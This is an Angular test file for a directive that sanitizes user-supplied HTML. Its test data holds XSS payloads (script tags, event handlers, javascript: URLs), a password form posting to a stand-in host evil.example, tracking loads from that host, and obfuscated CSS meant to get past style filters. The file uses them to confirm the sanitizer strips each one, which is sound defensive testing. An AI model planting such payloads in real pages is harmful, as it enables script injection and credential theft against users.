import { Component, input } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { PICTURE_SERVERS } from './picture';
import { SafeHtmlDirective } from './safe-html.directive';

@Component({
  imports: [SafeHtmlDirective],
  template: '<div class="body" [safeHtml]="html()"></div>',
})
class ArticleBody {
  readonly html = input<string | null>('');
}

function render(html: string | null): HTMLElement {
  const fixture = TestBed.createComponent(ArticleBody);
  fixture.componentRef.setInput('html', html);
  fixture.detectChanges();
  return fixture.nativeElement.querySelector('.body');
}

describe('SafeHtmlDirective', () => {
  const ran = () => (window as Window & { __ran?: unknown }).__ran;

  beforeEach(() =>
    TestBed.configureTestingModule({ providers: [{ provide: PICTURE_SERVERS, useValue: ['https://example.org'] }] }),
  );

  afterEach(() => delete (window as Window & { __ran?: unknown }).__ran);

  it.each([
    ['a script element', '<p>text</p><script>window.__ran = 1</script>', 'script'],
    ['an event handler', '<img src="a.png" onerror="window.__ran = 1">', '[onerror]'],
    ['an event handler on a link', '<a href="/x" onclick="window.__ran = 1">x</a>', '[onclick]'],
    ['a script address', '<a href="javascript:window.__ran = 1">x</a>', '[href^="javascript"]'],
    ['a script address in a picture', '<img src="javascript:window.__ran = 1">', '[src^="javascript"]'],
    ['a frame', '<iframe src="https://example.org/"></iframe>', 'iframe'],
    ['a frame by its srcdoc', '<iframe srcdoc="<script>window.__ran = 1</script>"></iframe>', 'iframe'],
    ['an embedded object', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    ['an svg handler', '<svg><image href="a.png" onload="window.__ran = 1"></image></svg>', '[onload]'],
    [
      'a form with a password field',
      '<form action="https://evil.example/collect" method="post"><input type="password" name="pw">' +
        '<button type="submit">登录</button></form>',
      'form, input, button',
    ],
    ['a lone password field', '<p>密码<input type="password"></p>', 'input'],
    ['a text area and a choice', '<textarea>x</textarea><select><option>a</option></select>', 'textarea, select'],
    ['a style element', '<style>ion-header { display: none }</style><p>正文</p>', 'style'],
    ['a style element in svg', '<svg><style>ion-header { display: none }</style></svg>', 'style'],
  ])('removes %s', (_what, html, selector) => {
    const body = render(html);
    expect(body.querySelector(selector)).toBeNull();
    expect(ran()).toBeUndefined();
  });

  it('keeps paragraphs, pictures, links with their target and inline styles', () => {
    const body = render(
      '<p style="text-align: center; color: red">标题</p>' +
        '<img src="https://example.org/a.png" style="width: 100%">' +
        '<a href="https://example.org/more" target="_blank">更多</a>',
    );
    expect(body.querySelector('p')?.getAttribute('style')).toBe('text-align: center; color: red');
    expect(body.querySelector('p')?.textContent).toBe('标题');
    expect(body.querySelector('img')?.getAttribute('src')).toBe('https://example.org/a.png');
    expect(body.querySelector('img')?.getAttribute('style')).toBe('width: 100%');
    expect(body.querySelector('a')?.getAttribute('href')).toBe('https://example.org/more');
    expect(body.querySelector('a')?.getAttribute('target')).toBe('_blank');
  });

  it('keeps the words of a removed form', () => {
    const body = render('<form><p>请重新登录</p><input name="pw"><button>登录</button></form>');
    expect(body.querySelector('p')?.textContent).toBe('请重新登录');
  });

  it('prefixes ids, so that none takes up one of the app (its launch screen has #splash)', () => {
    expect(render('<div id="splash">x</div>').querySelector('div')?.id).toBe('user-content-splash');
  });

  // What a live element would load at once: only the app's, the servers' and data:image.
  it.each([
    ['<img src="https://example.org/a.png">', 'img', 'src', 'https://example.org/a.png'],
    ['<img src="./assets/a.png">', 'img', 'src', './assets/a.png'],
    ['<img src="data:image/png;base64,AAAA">', 'img', 'src', 'data:image/png;base64,AAAA'],
    ['<img src="https://evil.example/pixel.png">', 'img', 'src', null],
    ['<img src="//evil.example/pixel.png">', 'img', 'src', null],
    ['<img src="foo:bar">', 'img', 'src', null],
    ['<img src="https://example.org/a.png" srcset="https://evil.example/b.png 2x">', 'img', 'srcset', null],
    ['<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video>', 'video', 'src', null],
    ['<video src="https://example.org/v.mp4" poster="https://evil.example/p.png"></video>', 'video', 'poster', null],
    ['<video src="https://example.org/v.mp4"></video>', 'video', 'src', 'https://example.org/v.mp4'],
    ['<video><source src="https://evil.example/v.mp4"></video>', 'source', 'src', null],
    ['<svg><image href="https://evil.example/x.png"></image></svg>', 'image', 'href', null],
    ['<a href="https://evil.example/page">链接</a>', 'a', 'href', 'https://evil.example/page'],
  ])('in %s leaves the %s %s as %j', (html, selector, attribute, expected) => {
    expect(render(html).querySelector(selector)?.getAttribute(attribute) ?? null).toBe(expected);
  });

  it.each([
    [
      'background: url(https://example.org/a.png); color: red',
      'background: url(https://example.org/a.png); color: red',
    ],
    ['background: url("https://example.org/a.png")', 'background: url("https://example.org/a.png")'],
    ['background: url(https://evil.example/a.png); color: red', 'color: red'],
    ["background: url('https://evil.example/a.png'); color: red", 'color: red'],
    ['background: u\\72l(https://evil.example/a.png); color: red', 'color: red'],
    ['background: url(https\\3a //evil.example/a.png); color: red', 'color: red'],
    ['background-image: image-set("a.png" 1x); color: red', 'color: red'],
    ['background: url(foo:bar); color: red', 'color: red'],
  ])('cleans the resources of the inline style %j to %j', (style, expected) => {
    const body = render(`<div style='${style.replace(/'/g, '&#39;')}'>x</div>`);
    expect(body.querySelector('div')?.getAttribute('style')).toBe(expected);
  });

  // The style attribute as the server sends it, and as the view gets it (null: no style attribute).
  it.each([
    ['position: fixed; top: 0; width: 100%', 'top: 0; width: 100%'],
    ['POSITION : Fixed !IMPORTANT; color: red', 'color: red'],
    ['color: red;position:sticky;top:0', 'color: red;top:0'],
    ['position: -webkit-sticky', null],
    ['posit\\69on: fix\\65 d; width: 50%', 'width: 50%'],
    ['\\70 osition: fixed; height: 10px', 'height: 10px'],
    ['position/**/: /**/fixed /**/ ! /**/ important', null],
    ['--where: fixed; position: var(--where); color: blue', '--where: fixed; color: blue'],
    ['position: inherit', null],
    // What a browser reads as the end of a declaration is the end here too.
    ['background: url(data:image/png;base64,AAAA); position: fixed', 'background: url(data:image/png;base64,AAAA)'],
    ['font-family: "a;b"; position: fixed', 'font-family: "a;b"'],
    ['color: red /* ; */; position: fixed', 'color: red /* ; */'],
    ['font-family: "x\\"; position: fixed"', 'font-family: "x\\"; position: fixed"'],
    ['color: red\\; position: fixed', 'color: red\\; position: fixed'],
    // A string broken by a line end, or a bad url, ends where a browser ends it: what follows counts.
    ['content: "x\n; position: fixed', null],
    ['background: url(a"b); position: fixed', null],
    ["color: red; background: u\\72l(a'b); position: fixed", 'color: red'],
    // A browser may read a block as a nested rule and the rest after it as a new declaration.
    ['color: red; x {} position: fixed', 'color: red'],
    ['color: red {} position: fixed; width: 1px', 'width: 1px'],
    ['color: red; @media all { div { position: fixed } }', 'color: red'],
    ['width: 2px; position: fixed; /* unclosed', 'width: 2px'],
  ])('cleans the inline style %j to %j', (style, expected) => {
    const body = render(`<div style='${style.replace(/'/g, '&#39;')}'>x</div>`);
    expect(body.querySelector('div')?.getAttribute('style')).toBe(expected);
  });

  it.each([
    'position: relative; top: 2px; z-index: 2',
    'position: absolute !important; left: 0',
    'position: static',
    'text-align: center; color: red',
    'width: 100%; height: 3em; background-color: #fc0; font-size: 14px',
    'border: 1px solid rgb(0, 0, 0); margin: 0 auto;',
  ])('keeps the inline style %j as it is', (style) => {
    expect(render(`<div style="${style}">x</div>`).querySelector('div')?.getAttribute('style')).toBe(style);
  });

  it('keeps videos with their sources and inline playing', () => {
    const body = render(
      '<video src="https://example.org/v.mp4" poster="p.jpg" controls webkit-playsinline playsinline>' +
        '<source src="https://example.org/v.webm" type="video/webm"></video>',
    );
    const video = body.querySelector('video')!;
    expect(video.getAttribute('src')).toBe('https://example.org/v.mp4');
    expect(video.getAttribute('poster')).toBe('p.jpg');
    expect(video.hasAttribute('controls')).toBe(true);
    expect(video.hasAttribute('webkit-playsinline')).toBe(true);
    expect(video.hasAttribute('playsinline')).toBe(true);
    expect(body.querySelector('source')?.getAttribute('src')).toBe('https://example.org/v.webm');
  });

  it('keeps the rest of hostile markup', () => {
    const body = render('<p>前<img src="a.png" onerror="window.__ran = 1">后</p>');
    expect(body.querySelector('p')?.textContent).toBe('前后');
    expect(body.querySelector('img')?.getAttribute('src')).toBe('a.png');
  });

  it.each([null, ''])('shows %j as no content', (html) => {
    expect(render(html).innerHTML).toBe('');
  });
});
